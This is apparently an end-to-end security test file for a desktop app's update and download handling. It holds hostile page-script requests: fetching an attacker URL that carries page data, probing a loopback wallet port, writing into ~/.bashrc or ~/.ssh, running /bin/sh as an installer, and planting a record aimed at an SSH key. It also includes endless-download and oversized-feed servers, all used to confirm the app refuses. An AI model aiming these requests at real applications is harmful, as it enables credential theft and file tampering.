// Page script in the window (no click) against the update and the downloads: it cannot have the
// app fetch an address of its choice, run an installer on its own hash, write into the home
// folder or the user's folders, plant a download record to delete or probe a file, or start
// downloads without end, in a development build and in the production build. A hostile update
// host's endless installer stops at the size the proven feed announces, and a 200 MB feed is
// refused at its bound: each with its log line, nothing on disk.
import { createHash } from 'node:crypto';
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type {} from '../../source/renderer/app/tarnvaleGlobal';
import { NEWS_HOSTS } from '../../local-services/news/server';
import { hostCertificate } from '../../local-services/tls/hostCertificate';
import { localClusterApp, startNewsHost, useRun, type AppProcess, type RunningNewsHost } from './support';
import { asPageScript, pageSettingsWrites } from './hostile-page-steps';
import { buildProductionMain } from './production-build';

const ANNOUNCED_SIZE = 4 * 1024 * 1024;

/** One request on a channel as the page's own script sends it, without a click; gives the reply. */
const pageRequest = (app: AppProcess, channel: string, payload: unknown) =>
  asPageScript(
    app,
    ({ channel, payload }: { channel: string; payload: unknown }) =>
      new Promise((resolve) => {
        type Endpoint = {
          send(name: string, ...args: unknown[]): void;
          on(name: string, listener: (event: unknown, ...args: unknown[]) => void): void;
        };
        const endpoint = (window as unknown as { ipcEndpoint: Endpoint }).ipcEndpoint;
        const callId = 800_000 + Math.floor(Math.random() * 100_000);
        endpoint.on(`${channel}-response`, (_event, ok, reply, id) => {
          if (id === callId) resolve({ ok, payload: reply });
        });
        endpoint.send(`${channel}-request`, payload, callId);
      }),
    { channel, payload },
  ) as Promise<{ ok: boolean; payload: unknown }>;

/** The installer host of an attacker: an endless body without a length, and every request it saw. */
async function endlessHost() {
  const requests: string[] = [];
  let sent = 0;
  const server = http.createServer((request, response) => {
    requests.push(`${request.method} ${request.url}`);
    response.writeHead(200, { 'content-type': 'application/octet-stream', connection: 'close' });
    const chunk = Buffer.alloc(256 * 1024, 0x41);
    const more = () => {
      while (!response.destroyed && response.write(chunk)) sent += chunk.length;
      if (!response.destroyed) response.once('drain', more);
    };
    more();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const base = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
  return {
    requests,
    sent: () => sent,
    base,
    stop: () => {
      server.closeAllConnections();
      server.close();
    },
  };
}

const updateFeed = (url: string) =>
  JSON.stringify({
    updatedAt: Date.UTC(2026, 11, 20),
    items: [
      {
        type: 'software-update',
        title: { 'en-US': 'Tarnvale 99.0.0' },
        content: { 'en-US': 'New.' },
        target: { tarnvaleVersion: '', platforms: ['linux', 'darwin', 'win32'] },
        action: { label: { 'en-US': '' } },
        date: Date.UTC(2026, 11, 19),
        softwareUpdate: { linux: { version: '99.0.0', hash: 'b'.repeat(64), url, size: ANNOUNCED_SIZE } },
      },
    ],
  });

const logText = (folder: string): string =>
  readdirSync(folder, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => readFileSync(path.join(entry.parentPath, entry.name), 'utf8'))
    .join('\n');

const filesUnder = (folder: string): string[] =>
  existsSync(folder)
    ? readdirSync(folder, { recursive: true, withFileTypes: true })
        .filter((entry) => entry.isFile())
        .map((entry) => path.join(entry.parentPath, entry.name))
        .sort()
    : [];

describe('page script against the update and the downloads', () => {
  const run = useRun();
  /** The update host the proven feed names, gone hostile. */
  let attacker: Awaited<ReturnType<typeof endlessHost>>;
  /** A host of the page's own choosing, which no proven feed names. */
  let elsewhere: Awaited<ReturnType<typeof endlessHost>>;
  let news: RunningNewsHost;
  let app: AppProcess;
  const downloads = () => path.join(run.folders.state, 'chain', 'Downloads');
  const logs = () => logText(path.join(run.folders.state, 'chain', 'Logs'));

  beforeAll(async () => {
    attacker = await endlessHost();
    elsewhere = await endlessHost();
    news = await startNewsHost(run.folders.root, updateFeed(`${attacker.base}/installer.bin`));
    writeFileSync(path.join(run.folders.home, '.bashrc'), '# the user own\n');
    mkdirSync(path.join(run.folders.home, '.ssh'), { recursive: true });
    // No desktop folder: "desktop" means the downloads folder, never the home folder.
    mkdirSync(path.join(run.folders.home, 'Downloads'), { recursive: true });
    writeFileSync(path.join(run.folders.home, '.ssh', 'id_ed25519'), 'the key\n');
    app = await run.launch(localClusterApp(() => news.env));
  }, 120_000);
  afterAll(async () => {
    await app?.stop();
    attacker?.stop();
    elsewhere?.stop();
    await news?.stop();
  });

  it('stops an endless installer body at the size the proven feed announces, and keeps nothing of it', async () => {
    const page = app.page!;
    await page.waitForFunction(() => window.tarnvale?.stores?.appUpdate?.isAutomaticUpdateFailed === true, {
      timeout: 60_000,
    });
    expect(attacker.requests.length).toBeGreaterThan(0);
    expect(new Set(attacker.requests)).toEqual(new Set(['GET /installer.bin']));
    await expect.poll(() => filesUnder(downloads()), { timeout: 10_000 }).toEqual([]);
    expect(logs()).toContain(`The download is larger than the ${ANNOUNCED_SIZE} bytes it may take`);
    // The socket buffers on both sides hold a few megabytes; the disk held none of the rest.
    expect(attacker.sent()).toBeLessThan(64 * 1024 * 1024);
  }, 90_000);

  it('fetches no address the page names, loopback or not, and starts no download storm', async () => {
    const asked = [
      { fileUrl: `${elsewhere.base}/evil.bin?secret=page-data`, id: 'appUpdate' },
      { fileUrl: `${elsewhere.base}/evil.bin?secret=page-data`, id: 'other' },
      { fileUrl: `${attacker.base}/other-installer.bin`, id: 'appUpdate' },
      { fileUrl: 'http://127.0.0.1:9/v2/wallets', id: 'loopback' },
    ];
    for (const request of asked)
      expect(await pageRequest(app, 'REQUEST_DOWNLOAD', request)).toMatchObject({ ok: false });
    const storm = (await asPageScript(
      app,
      (base: string) =>
        new Promise((resolve) => {
          type Endpoint = {
            send(name: string, ...args: unknown[]): void;
            on(name: string, listener: (event: unknown, ...args: unknown[]) => void): void;
          };
          const endpoint = (window as unknown as { ipcEndpoint: Endpoint }).ipcEndpoint;
          const answers: boolean[] = [];
          endpoint.on('REQUEST_DOWNLOAD-response', (_event, ok, _reply, id) => {
            if (typeof id === 'number' && id >= 700_000 && id < 700_300) answers.push(ok as boolean);
            if (answers.length === 300) resolve(answers);
          });
          for (let n = 0; n < 300; n += 1)
            endpoint.send(
              'REQUEST_DOWNLOAD-request',
              { fileUrl: `${base}/f${n}.bin`, id: `storm${n}` },
              700_000 + n,
            );
        }),
      elsewhere.base,
    )) as boolean[];
    expect(storm.filter(Boolean)).toEqual([]);
    expect(elsewhere.requests).toEqual([]);
    expect(new Set(attacker.requests)).toEqual(new Set(['GET /installer.bin']));
    expect(filesUnder(downloads())).toEqual([]);
    expect(logs()).toContain('DownloadManager: refused: The proven news feed announces no such installer');
    expect(logs()).toContain(
      'DownloadManager: refused: Downloads come only from the hosts a proven news feed names',
    );
  }, 60_000);

  it("runs no installer on the page's hash without the user's click", async () => {
    const reply = await pageRequest(app, 'MANAGE_APP_UPDATE', {
      filePath: '/bin/sh',
      hash: createHash('sha256').update(readFileSync('/bin/sh')).digest('hex'),
    });
    expect(reply).toMatchObject({
      ok: true,
      payload: {
        status: 'error',
        message: "appUpdateInstall:onRequest: The update is installed only on the user's own click",
      },
    });
    expect(logs()).toContain("The update is installed only on the user's own click");
  });

  it.each<[string, Record<string, unknown>, string]>([
    [
      '~/.bashrc by way of the desktop',
      { destinationDirectoryName: 'desktop', options: { fileName: '.bashrc' } },
      'Invalid download file name ".bashrc"',
    ],
    [
      'a launcher in the downloads folder',
      { destinationDirectoryName: 'downloads', options: { fileName: 'evil.desktop' } },
      "A download goes into the user's folders only on the user's own click",
    ],
    [
      'a folder name as the file name',
      { destinationDirectoryName: 'desktop', options: { fileName: '.ssh' } },
      'Invalid download file name ".ssh"',
    ],
    [
      'a hidden file in the own folder',
      { options: { fileName: '.profile' } },
      'Invalid download file name ".profile"',
    ],
    [
      'a path of its own as the folder',
      { destinationDirectoryName: '<home>' },
      'Downloads go to no folder named',
    ],
  ])('writes nothing for %s', async (_name, request, logged) => {
    // The app's own data under ~/.local and the like changes meanwhile; the user's files do not.
    const usersFiles = () =>
      filesUnder(run.folders.home).filter(
        (file) => !/^\.(local|config|cache|pki)\//.test(path.relative(run.folders.home, file)),
      );
    const before = usersFiles();
    const reply = await pageRequest(app, 'REQUEST_DOWNLOAD', {
      fileUrl: `${attacker.base}/installer.bin`,
      id: 'appUpdate',
      ...request,
      ...(request.destinationDirectoryName === '<home>'
        ? { destinationDirectoryName: run.folders.home }
        : {}),
    });
    expect(reply.ok).toBe(false);
    await expect.poll(logs).toContain(`DownloadManager: refused: ${logged}`.replace(/"/g, '\\"'));
    expect(usersFiles()).toEqual(before);
    expect(readFileSync(path.join(run.folders.home, '.bashrc'), 'utf8')).toBe('# the user own\n');
  });

  it('takes no download record from the settings channel, and deletes or probes no file of a record', async () => {
    const victim = path.join(run.folders.home, '.ssh', 'id_ed25519');
    const planted = {
      info: {
        downloadId: 'planted',
        fileUrl: `${attacker.base}/x`,
        destinationPath: path.dirname(victim),
        destinationDirectoryName: 'stateDirectory',
        temporaryFilename: 'id_ed25519',
        originalFilename: 'id_ed25519',
        options: {},
      },
      data: { state: 'FINISHED', progress: 100 },
    };
    expect(
      await pageSettingsWrites(app, [{ key: 'DOWNLOAD-MANAGER', id: 'planted', data: planted }]),
    ).toEqual([false]);
    expect(await pageRequest(app, 'DELETE_DOWNLOADED_FILE', { id: 'planted' })).toMatchObject({ ok: true });
    expect(await pageRequest(app, 'CHECK_FILE_EXISTS', { id: 'planted' })).toEqual({
      ok: true,
      payload: false,
    });
    expect(readFileSync(victim, 'utf8')).toBe('the key\n');
    expect(logs()).toContain("SettingsStore: refused a page's write of a key the main process keeps");
  });
});

describe('a news host that serves a 200 MB feed', () => {
  const run = useRun();
  let app: AppProcess;
  let server: https.Server;
  let sent = 0;

  beforeAll(async () => {
    const tls = hostCertificate(path.join(run.folders.root, 'news-tls'), NEWS_HOSTS);
    // A valid feed of ten thousand items, written on the fly as the reader takes it.
    const item = JSON.stringify({
      id: 'x',
      type: 'info',
      title: { 'en-US': 'Item' },
      content: { 'en-US': 'x'.repeat(20_000) },
      target: { platforms: ['linux'] },
      action: { label: { 'en-US': 'More' } },
      date: 1,
    });
    server = https.createServer({ cert: tls.cert, key: tls.key }, (_request, response) => {
      response.writeHead(200, { 'content-type': 'application/json' });
      let written = 0;
      response.write('{"updatedAt":1,"items":[');
      const more = () => {
        while (!response.destroyed && written < 10_000) {
          written += 1;
          const chunk = `${written > 1 ? ',' : ''}${item}`;
          sent += chunk.length;
          if (!response.write(chunk)) return void response.once('drain', more);
        }
        if (!response.destroyed) response.end(']}');
      };
      more();
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    const { port } = server.address() as { port: number };
    app = await run.launch(
      localClusterApp(() => ({
        TARNVALE_HOST_MAP: NEWS_HOSTS.map((name) => `${name}=127.0.0.1:${port}`).join(','),
        TARNVALE_EXTRA_CA_FILE: tls.caFile,
      })),
    );
  }, 120_000);
  afterAll(async () => {
    await app?.stop();
    server?.closeAllConnections();
    server?.close();
  });

  it('is refused at its bound with its log line, and the window shows none of it', async () => {
    const page = app.page!;
    await page.waitForFunction(() => window.tarnvale?.stores?.newsFeed?.fetchingNewsFailed === true, {
      timeout: 60_000,
    });
    expect(await page.evaluate(() => window.tarnvale?.stores?.newsFeed?.rawNews)).toBeNull();
    await expect
      .poll(() => logText(path.join(run.folders.state, 'chain', 'Logs')), { timeout: 10_000 })
      .toContain('larger than 2097152 bytes');
    expect(sent).toBeLessThan(32 * 1024 * 1024);
    const rss = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${app.pid}/status`, 'utf8'));
    expect(Number(rss?.[1]) * 1024).toBeLessThan(400 * 1024 * 1024);
  }, 90_000);
});

// The production build with the debugging socket the window checks connect through.
describe('page script against the downloads in the production build', () => {
  const run = useRun();
  let app: AppProcess;
  let elsewhere: Awaited<ReturnType<typeof endlessHost>>;

  beforeAll(async () => {
    elsewhere = await endlessHost();
    writeFileSync(path.join(run.folders.home, '.bashrc'), '# the user own\n');
    const main = await buildProductionMain('downloads', { bench: true });
    app = await run.launch({ ...localClusterApp(), main });
  }, 180_000);
  afterAll(async () => {
    await app?.stop();
    elsewhere?.stop();
  });

  it('fetches, writes, installs and plants nothing', async () => {
    for (const request of [
      { fileUrl: `${elsewhere.base}/evil.bin?secret=page-data`, id: 'appUpdate' },
      {
        fileUrl: `${elsewhere.base}/x`,
        id: 'x',
        destinationDirectoryName: 'desktop',
        options: { fileName: '.bashrc' },
      },
    ])
      expect(await pageRequest(app, 'REQUEST_DOWNLOAD', request)).toMatchObject({ ok: false });
    expect(
      await pageRequest(app, 'MANAGE_APP_UPDATE', { filePath: '/bin/sh', hash: 'a'.repeat(64) }),
    ).toMatchObject({
      payload: { status: 'error' },
    });
    expect(
      await pageSettingsWrites(app, [{ key: 'DOWNLOAD-MANAGER', id: 'planted', data: { info: {} } }]),
    ).toEqual([false]);
    expect(elsewhere.requests).toEqual([]);
    expect(readFileSync(path.join(run.folders.home, '.bashrc'), 'utf8')).toBe('# the user own\n');
    expect(filesUnder(path.join(run.folders.state, 'chain', 'Downloads'))).toEqual([]);
  }, 60_000);
});
